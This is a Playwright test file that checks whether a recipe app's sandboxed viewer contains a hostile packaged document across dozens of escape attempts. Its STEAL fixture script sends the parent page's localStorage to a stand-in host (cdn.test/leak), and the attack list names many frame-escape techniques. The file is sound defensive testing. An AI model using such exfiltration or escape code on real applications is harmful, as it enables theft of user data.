// A packaged document that tries every way out of the view, in a build of the hostile catalogue:
// each attack runs in a fresh app, and afterwards the app's tab is still the app with its stack,
// address, history, storage and page as they were, no window opened but the one new tab for a page
// of another origin, no page of another origin ever loaded into the frame, and no second start of
// the app sent anything. One file per build, so each runs beside the other.
import assert from 'node:assert/strict';
import { existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { describe, it } from 'node:test';

import { appUrl, boxOf, documentsUrl, heading, openApp, ROOT, settled, until, visible } from './harness.mjs';
import { answered } from './recipeDocument.mjs';
import { documentCopy } from '../scripts/sync-web-assets.mjs';

const RECIPE = '/custompage_1700000200_00000000d1';
const TITLE = 'Hostile Links';
const EVIL = 'https://evil.test';
/** Where a document's external script comes from: it tries to read and restyle the app. */
const CDN = 'https://cdn.test';
const STEAL = `
  try { fetch('${CDN}/leak?' + encodeURIComponent(JSON.stringify(Object.entries(parent.localStorage)))); } catch (e) {}
  try { parent.document.body.style.background = 'red'; } catch (e) {}
  try { top.localStorage.setItem('stolen', 'yes'); } catch (e) {}
`;
const FIXTURES = join(ROOT, 'e2e/fixtures/hostile');

const frameOf = (page) => visible(page.locator('iframe[data-testid="content-webview"]'));

/** A fixture as the build serves a packaged document: with its copy's script, unless it shows what happens without. */
function fixtureAsServed(name) {
  const body = readFileSync(join(FIXTURES, name));
  if (name.endsWith('.js') || name.startsWith('unhooked')) return body;
  return documentCopy(body, { path: `downloaded_assets${RECIPE}/${name}` });
}

// The servers hold the fixtures too: the browser does not always hand a frame's navigation to the
// test's route (a sandboxed frame's move to another copy can go straight to the server).
function serveFixtures(build) {
  const dir = process.env[`E2E_DIR_${build.toUpperCase()}`];
  if (!dir) return;
  const folder = join(dir, 'packaged/downloaded_assets', RECIPE.slice(1));
  mkdirSync(folder, { recursive: true });
  for (const name of readdirSync(FIXTURES)) writeFileSync(join(folder, name), fixtureAsServed(name));
}

/** Opens the recipe (above the dashboard) in `build`, its documents served as packaged ones. */
async function openHostile(build) {
  const baseUrl = appUrl(build);
  const documents = documentsUrl(build);
  const app = await openApp({ baseUrl, path: RECIPE });
  const { page, context } = app;
  /** @type {{ tabs: import('playwright-core').Page[], framed: string[], dialogs: number, leaks: string[] }} */
  const seen = { tabs: [], framed: [], dialogs: 0, leaks: [] };
  const ours = [baseUrl, documents].filter(Boolean);
  const served = (/** @type {URL} */ url) =>
    ours.includes(url.origin) && url.pathname.startsWith(`/packaged/downloaded_assets${RECIPE}/`);
  await context.route(served, (route) => {
    const name = decodeURIComponent(new URL(route.request().url()).pathname.split('/').pop() ?? '');
    // A path with no fixture is the server's to answer (its fallback is the app itself).
    if (!existsSync(join(FIXTURES, name))) return route.fallback();
    const contentType = name.endsWith('.js') ? 'text/javascript' : 'text/html';
    return route.fulfill({ contentType, body: fixtureAsServed(name) });
  });
  await context.route(`${EVIL}/**`, (route) =>
    route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>Elsewhere</title><h1>Elsewhere</h1>' }),
  );
  await context.route(`${CDN}/**`, (route) => {
    if (route.request().url().includes('/leak')) seen.leaks.push(route.request().url());
    return route.fulfill({ contentType: 'text/javascript', body: STEAL });
  });
  context.on('page', (tab) => seen.tabs.push(tab));
  page.on('dialog', (dialog) => {
    seen.dialogs += 1;
    void dialog.dismiss();
  });
  page.on('framenavigated', (frame) => {
    if (frame !== page.mainFrame()) seen.framed.push(frame.url());
  });
  page.on('request', (request) => {
    if (request.url().startsWith(EVIL)) seen.framed.push(request.url());
  });
  // The route is set before the document loads: reload so it comes from it.
  await page.reload();
  await heading(page, TITLE).waitFor();
  await documentPath(page, 'index.html');
  if (documents) {
    const from = await frameOf(page).getAttribute('src');
    assert.ok(from?.startsWith(`${documents}/`), `the document comes from the documents origin, not ${from}`);
  }
  // What the documents ask the app about, in the order the app takes it.
  await page.evaluate(() => {
    window.asked = [];
    addEventListener('message', (event) => {
      if (event.data?.kind === 'navigate') window.asked.push(event.data.href);
    });
  });
  return { ...app, baseUrl, ours, seen };
}

/** Waits until the attack has run its course as far as the app can tell. */
async function attackDone(page, expected, baseUrl) {
  if (expected.later) {
    await until(
      () => page.evaluate((href) => window.asked.some((h) => h.endsWith(href)), expected.later),
      `the app to be asked about ${expected.later}`,
      15_000,
    );
  }
  if (expected.outcome === 'about') return page.waitForURL(`${baseUrl}/about`);
  await documentPath(page, expected.document ?? 'index.html');
  // A document that never stops running sends nothing more.
  if (!expected.frozen) await answered(page, inDocument(page));
  else await settled(page);
}

/**
 * The address of the document the visible view shows, as the app loaded it, with the fragment the
 * frame is at (the app hands the document over as text: the frame's own address is about:srcdoc).
 */
async function shownDocument(page) {
  const frame = frameOf(page);
  const loaded = (await frame.getAttribute('data-document', { timeout: 5000 })) ?? '';
  const at = (await (await frame.elementHandle()).contentFrame())?.url() ?? '';
  return loaded.split('#')[0] + (at.includes('#') ? at.slice(at.indexOf('#')) : '');
}

/** Waits for the view to show a document whose address ends in `name` (or one of `name`s). */
function documentPath(page, name) {
  const names = [name].flat();
  return until(async () => {
    const shown = await shownDocument(page);
    return names.some((n) => shown.endsWith(n));
  }, `the view to show ${names}`);
}

const inDocument = (page) => frameOf(page).contentFrame();
const inInner = (page) => inDocument(page).frameLocator('#inner');
const tap =
  (selector, where = inDocument) =>
  (page) =>
    where(page).locator(selector).click();
/**
 * A tap by the pointer alone, for a document that stops answering or is replaced right after it:
 * a locator's click can wait out its whole timeout on a move the app cancels.
 */
const tapAt = (selector) => async (page) => {
  const target = inDocument(page).locator(selector);
  await target.scrollIntoViewIfNeeded();
  const box = await boxOf(target);
  await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
};

// What each attack must end in: the document stays, a new tab for the outside page, About
// opens on top, or the error page replaces the document. A document the attack opened in the view
// first is the one that stays. A fourth entry is the outcome with a documents origin, where it
// differs: there the browser tells the document's script of its own moves, which the link decision
// then decides; a document handed over as text (of an opaque origin) is told of none.
const stays = { outcome: 'stays' };
const tab = (path) => ({ outcome: 'stays', tab: path });
const about = { outcome: 'about' };
const errorPage = { outcome: 'error page', document: 'error_page.html' };
const staysOn = (document, text) => ({ ...stays, document, text });
const aboutOver = (document) => ({ ...about, document });

/** @typedef {{ outcome: string, tab?: string, later?: string, frozen?: boolean, document?: string | string[], text?: string }} Outcome */
/** @type {[string, (page: import('playwright-core').Page) => Promise<unknown>, Outcome, Outcome?][]} */
const ATTACKS = [
  ['a plain link under <base target="_blank">', tap('#outside'), tab('/base')],
  ['a link with target="_top"', tap('#outside-top'), tab('/top-link')],
  ['an SVG link with target="_blank"', tap('#svg-outside'), tab('/svg')],
  [
    'a middle click on a link',
    (page) => inDocument(page).locator('#outside').click({ button: 'middle' }),
    tab('/base'),
  ],
  ['a form under <base target="_blank">', tap('#form-outside-go'), tab('/form?q=soup')],
  ['a form to the app scheme with formtarget="_blank"', tap('#form-app-go'), stays],
  ['open() on the document window', tap('#open-outside'), tab('/open')],
  // A frame inside has an origin of its own: its window has no open() to call.
  ['open() taken from a freshly made inner frame', tap('#fresh-frame-open'), stays],
  ['open() of an inner frame', tap('#frames-open'), stays],
  ['document.open() with a URL', tap('#document-open'), stays],
  ['top.location', tap('#top-location'), stays],
  ['parent.location', tap('#parent-location'), stays],
  // Handed over, the frame policy stops a script's own move to another origin (telling the app the
  // origin alone), and the document that was showing shows again.
  ['location assignment', tap('#location'), stays, tab('/self')],
  ['location.assign', tap('#location-assign'), stays, tab('/assign')],
  ['location.replace', tap('#location-replace'), stays, tab('/replace')],
  ['document.location', tap('#document-location'), stays, tab('/document-location')],
  ['a form sent by a submit() of another window', tap('#script-form'), stays, tab('/scripted?q=stew')],
  ["a timer's move to another origin, no tap", tap('#timer-outside'), errorPage, staysOn('timer-outside.html')],
  ['a meta refresh long after the tap', tap('#meta-refresh'), { ...stays, later: '/refresh' }],
  ['target="_top" in an inner frame', tap('#inner-top', inInner), tab('/inner')],
  ['an inner frame moving itself to another origin', tap('#inner-self', inInner), tab('/inner-self')],
  // A document that leaves again each time it is shown has failed to load.
  ['a document that moves away while it loads', tap('#early'), errorPage, staysOn('early.html')],
  ['a document that opens an app link while it loads', tap('#early-app'), errorPage, aboutOver('early-app.html')],
  ['an app link from a timer set while loading', tap('#early-timer'), errorPage, aboutOver('early-timer.html')],
  ['a meta refresh at once to an app link', tap('#early-refresh'), aboutOver('early-refresh.html')],
  ['a meta refresh at once to another origin', tap('#early-refresh-outside'), staysOn('early-refresh-outside.html')],
  ['open() while the document loads', tap('#early-open'), staysOn('early-open.html')],
  ['an unprepared document that moves away while it loads', tapAt('#unhooked'), errorPage],
  ['a file: link', tap('#file'), errorPage],
  ['dialogs', tap('#dialog'), stays],
  ['a javascript: link', tap('#script-link'), stays],
  ['an app link with a second "://"', tap('#app-about-x'), about],
  ['open() of an app link as written', tap('#open-app'), about],
  ['location assignment to an app link', tap('#location-app'), stays, about],
  ['a meta refresh to an app link', tap('#meta-refresh-app'), about],
  ['target="_top" to an app link in an inner frame', tap('#inner-app', inInner), about],
  ['frames, objects and embeds of another origin', tap('#embeds'), staysOn('embeds.html')],
  ['a script that never ends', tap('#loop'), { ...staysOn('loop.html'), frozen: true }],
  ['a loop from a timer after a tap', tapAt('#timer-loop'), { ...stays, frozen: true }],
  ['parent.open()', tap('#parent-open'), stays],
  ['parent.alert()', tap('#parent-alert'), stays],
  ['parent.eval', tap('#parent-eval'), stays],
  ['new parent.Function', tap('#parent-function'), stays],
  ["a script put into the app's page", tap('#parent-script'), stays],
  ['the sandbox lifted and the frame reloaded', tap('#unsandbox'), stays],
  ['parent.history.pushState', tap('#parent-push'), stays],
  ["an external script reaching for the app's storage and page", tap('#external-script'), stays],
  ['a service worker', tap('#service-worker'), stays],
  ['50 history entries through the prototype', tap('#prototype-push'), staysOn('index.html#p49')],
  ['history entries from a frame a script makes', tap('#inner-push'), stays],
  // Whether the error page comes first or the app's step back over the entries (which shows the
  // frame's document of that step) is a race; the history is the app's either way.
  ['history entries from an unprepared document', tap('#unhooked-push'), staysOn(['index.html', 'error_page.html'])],
  ['a link to a missing path the host answers with the app', tap('#missing-path'), errorPage],
  ['a frame of a missing path the host answers with the app', tap('#missing-frame'), stays],
  ['a mistyped app scheme', tap('#mistyped-scheme'), errorPage],
  ['a link to about://x', tap('#about-x'), errorPage],
  ['a link to About:Blank', tap('#about-blank-case'), errorPage],
  ['the hook of the next document replaced', tapAt('#hook-replace'), aboutOver('early-link.html')],
  ['a UTF-16 document', tap('#utf16'), staysOn('utf16.html', 'Crème brûlée')],
  ['a charset declared late', tap('#late-charset'), staysOn('late-charset.html', 'Recipe №5')],
  ['fullscreen', tap('#fullscreen'), stays],
];

/** The attacks and moves of the hostile document, in `build`. */
export function describeHostileDocument(build) {
  serveFixtures(build);
  describe(`a hostile packaged document (${build})`, { concurrency: 2 }, () => {
    for (const [name, attack, handed, apart] of ATTACKS) {
      const expected = (documentsUrl(build) && apart) || handed;
      it(`cannot leave the view with ${name}`, async () => {
        const app = await openHostile(build);
        const { page, seen, baseUrl, ours } = app;
        try {
          await inInner(page).locator('#inner-top').waitFor();
          const appAddress = page.url();
          const before = await appState(page);
          const launches = app.requests.pings.length;
          await attack(page);
          if (expected.tab) {
            await assert.doesNotReject(
              () => until(() => seen.tabs.length > 0, 'the outside tab', 5000),
              'the outside page opens in a tab',
            );
          }
          await attackDone(page, expected, baseUrl);

          const address = expected.outcome === 'about' ? `${baseUrl}/about` : appAddress;
          assert.equal(page.url(), address, "the app's tab stays on the app");
          assert.deepEqual(
            seen.tabs.map((t) => t.url()),
            expected.tab ? [EVIL + expected.tab] : [],
            'windows opened',
          );
          if (expected.tab) {
            const opener = await seen.tabs[0].evaluate(() => window.opener);
            assert.equal(opener, null, 'the tab has no opener');
          }
          assert.deepEqual(
            seen.framed.filter((url) => /^https?:/.test(url) && !ours.includes(new URL(url).origin)),
            [],
            'nothing of another origin loaded into the frame',
          );
          assert.equal(seen.dialogs, 0, 'no dialogs');
          assert.deepEqual(seen.leaks, [], "nothing of the app's storage sent");
          assert.equal(app.requests.pings.length, launches, 'no second start of the app pinged');
          // The app takes a document's entries out of its history within moments.
          const entries = expected.outcome === 'about' ? before.entries + 1 : before.entries;
          let after = before;
          await assert.doesNotReject(
            () => until(async () => (after = await appState(page)).entries === entries, 'the history', 5000),
            "the app's history as it was",
          );
          assert.deepEqual(after.storage, before.storage, "the app's storage as it was");
          assert.deepEqual(
            { ...after, storage: undefined },
            { ...before, entries, storage: undefined },
            "the app's page as it was",
          );
          if (expected.text) {
            assert.equal(await inDocument(page).locator('h1').innerText(), expected.text, 'the text as written');
          }

          if (expected.outcome === 'about') {
            await heading(page, 'About').waitFor();
            await page.getByRole('button', { name: 'Back' }).filter({ visible: true }).click();
          }
          await heading(page, TITLE).waitFor();
          await documentPath(page, expected.document ?? 'index.html');
          await page.getByRole('button', { name: 'Back' }).filter({ visible: true }).click();
          await heading(page, 'Dashboard').waitFor();
        } finally {
          await app.close();
        }
      });
    }

    it('follows a link to a neighbouring document inside the view, without a history entry', async () => {
      const app = await openHostile(build);
      const { page, seen } = app;
      try {
        const entries = await page.evaluate(() => history.length);
        await inDocument(page).locator('#neighbour').click();
        await documentPath(page, 'neighbour.html');
        assert.equal(await page.evaluate(() => history.length), entries);
        assert.equal(seen.tabs.length, 0);
        await page.getByRole('button', { name: 'Back' }).filter({ visible: true }).click();
        await heading(page, 'Dashboard').waitFor();
      } finally {
        await app.close();
      }
    });

    it('scrolls to a fragment, and pushes no history entry for it or for pushState', async () => {
      const app = await openHostile(build);
      const { page } = app;
      try {
        const entries = await page.evaluate(() => history.length);
        const doc = inDocument(page);
        await doc.locator('#fragment').click();
        await documentPath(page, 'index.html#far');
        assert.ok(
          (await doc.locator('html').evaluate((h) => /** @type {Window} */ (h.ownerDocument.defaultView).scrollY)) >
            1000,
        );
        await doc.locator('#push-state').click();
        assert.equal(await page.evaluate(() => history.length), entries);
        await page.getByRole('button', { name: 'Back' }).filter({ visible: true }).click();
        await heading(page, 'Dashboard').waitFor();
        assert.ok(!page.url().includes(RECIPE), 'the address follows the app back');
      } finally {
        await app.close();
      }
    });

    it("gets no hold of the frames the page keeps for the documents' process", async () => {
      const app = await openHostile(build);
      const { page } = app;
      try {
        const kept = page.locator('iframe[data-frame-keeper]');
        await until(async () => (await kept.count()) > 0, 'a kept frame');
        await kept.evaluateAll((frames) => {
          window.keptLoads = 0;
          for (const f of frames) f.addEventListener('load', () => (window.keptLoads += 1));
        });
        const before = await keptFrames(page);
        if (documentsUrl(build)) {
          const apart = before.find((f) => f.kind === 'apart');
          assert.ok(apart?.url.startsWith(`${documentsUrl(build)}/`), 'one of the documents origin');
          assert.equal(apart.sandbox, 'allow-same-origin');
        }
        await tap('#other-frames')(page);
        await inDocument(page).locator('body[data-reached]').waitFor({ state: 'attached' });
        // A move of the document's own, shown: a kept frame's would have ended by then.
        await tap('#neighbour')(page);
        await documentPath(page, 'neighbour.html');
        assert.deepEqual(await keptFrames(page), before, 'nothing written, run or kept in them');
        assert.equal(await page.evaluate(() => window.keptLoads), 0, 'none moved');
      } finally {
        await app.close();
      }
    });
  });
}

/** The page's kept frames: their kind and sandbox, whether they are seen, where they are, what they hold. */
async function keptFrames(page) {
  const frames = await page.locator('iframe[data-frame-keeper]').elementHandles();
  return Promise.all(
    frames.map(async (handle) => {
      const frame = await handle.contentFrame();
      return {
        ...(await handle.evaluate((/** @type {HTMLIFrameElement} */ f) => {
          const box = f.getBoundingClientRect();
          return {
            kind: f.dataset.frameKeeper,
            sandbox: f.getAttribute('sandbox'),
            seen: f.checkVisibility({ visibilityProperty: true }) || box.width * box.height > 0,
          };
        })),
        url: frame?.url() ?? '',
        holds: await frame?.evaluate(() => [document.body?.innerHTML.length ?? 0, 'taken' in window]),
      };
    }),
  );
}

/** What a document must not change in the app's tab. */
async function appState(page) {
  await page.waitForFunction(() => document.readyState === 'complete');
  return page.evaluate(async () => ({
    storage: Object.entries(localStorage).sort(),
    entries: history.length,
    background: document.body.style.background,
    fullscreen: document.fullscreenElement !== null,
    serviceWorkers: (await navigator.serviceWorker?.getRegistrations())?.length ?? 0,
  }));
}
